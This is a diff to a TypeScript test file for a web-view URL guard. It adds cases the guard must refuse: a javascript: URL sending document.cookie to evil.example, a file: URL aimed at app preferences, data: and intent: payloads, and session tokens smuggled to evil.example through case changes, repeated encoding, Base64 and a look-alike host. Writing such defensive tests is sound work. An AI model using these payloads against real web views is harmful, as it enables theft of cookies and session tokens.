@@ -1,4 +1,4 @@
-import { acceptWebMessage, isAllowedPageUrl, originOf } from './web_message';
+import { acceptWebMessage, isAllowedPageUrl, mayLoadPage, originOf } from './web_message';
 
 const ORIGIN = 'http://127.0.0.1:8080';
 const frame = { name: 'the task frame' };
@@ -74,5 +74,56 @@ describe('isAllowedPageUrl', () => {
   test('origins drop credentials and default ports', () => {
     expect(originOf('https://user:pw@Service.Example:443/path')).toBe('https://service.example');
     expect(originOf('http://[::1]:8080/x')).toBe('http://[::1]:8080');
+  });
+});
+
+describe('mayLoadPage in a tokened web view', () => {
+  const TOKEN = 'eyJhbGciOiJIUzI1NiJ9.Tk3n-Ab_cd';
+  const REFRESH = 'Rf5hTokenValue0042';
+  const FIRST = `http://127.0.0.1:8080/m/v2/adviser/list/waiting?action=app_task_order&token=${TOKEN}&refreshToken=${REFRESH}`;
+  const b64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');
+  const b64url = (text: string) => Buffer.from(text, 'utf8').toString('base64url');
+  const enc = encodeURIComponent;
+
+  test.each<[string, string]>([
+    ['javascript:', 'javascript:fetch("//evil.example/?c="+document.cookie)'],
+    ['javascript: in capitals', 'JavaScript:void(0)'],
+    ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end'],
+    ['data:', 'data:text/html,<script>alert(1)</script>'],
+    ['file:', 'file:///data/data/com.lumestra.adviser/shared_prefs/prefs.xml'],
+    ['blob:', 'blob:http://127.0.0.1:8080/4b1c-88aa'],
+    ['about:', 'about:blank'],
+    ['a scheme-relative trick', 'http:evil.example/page'],
+    ['the token parameter upper-cased', `https://evil.example/?TOKEN=${TOKEN}`],
+    ['the token value upper-cased', `https://evil.example/steal?x=${TOKEN.toUpperCase()}`],
+    ['the token value lower-cased', `https://evil.example/steal?x=${TOKEN.toLowerCase()}`],
+    ['the refresh token in the path', `https://evil.example/${REFRESH}/x`],
+    ['the token encoded once', `https://evil.example/?x=${enc(`t=${TOKEN}`)}`],
+    ['the token encoded three times', `https://evil.example/?x=${enc(enc(enc(TOKEN)))}`],
+    [
+      'the encoded token upper-cased',
+      `https://evil.example/?x=${enc(`token=${TOKEN}`).toUpperCase()}`,
+    ],
+    ['the token in Base64', `https://evil.example/#d=${b64(TOKEN)}`],
+    ['the token in URL-safe Base64', `https://evil.example/?d=${b64url(TOKEN)}`],
+    ['the token in Base64 after one byte', `https://evil.example/?d=${b64(`x${TOKEN}`)}`],
+    ['the token in Base64 after two bytes', `https://evil.example/?d=${b64(`xy:${TOKEN}!`)}`],
+    ['the refresh token in Base64, encoded', `https://evil.example/?d=${enc(b64(`r=${REFRESH}`))}`],
+    ['the whole first address in Base64', `https://evil.example/?u=${b64url(FIRST)}`],
+    ['a look-alike host with the tokens', `http://127.0.0.1:8080.evil.example/?t=${TOKEN}`],
+  ])('refuses %s', (_name, url) => {
+    expect(mayLoadPage(url, FIRST, ORIGIN)).toBe(false);
+  });
+
+  test.each<[string, string]>([
+    ['its own page with the tokens', FIRST],
+    ['its own origin in capitals', `HTTP://127.0.0.1:8080/m/v2/adviser/salary?token=${TOKEN}`],
+    ['another site without the tokens', 'https://elsewhere.example/page?token_hint=no'],
+    [
+      'another site with an unrelated Base64 value',
+      `https://elsewhere.example/?d=${b64('hello world, no secrets')}`,
+    ],
+  ])('loads %s', (_name, url) => {
+    expect(mayLoadPage(url, FIRST, ORIGIN)).toBe(true);
   });
 });
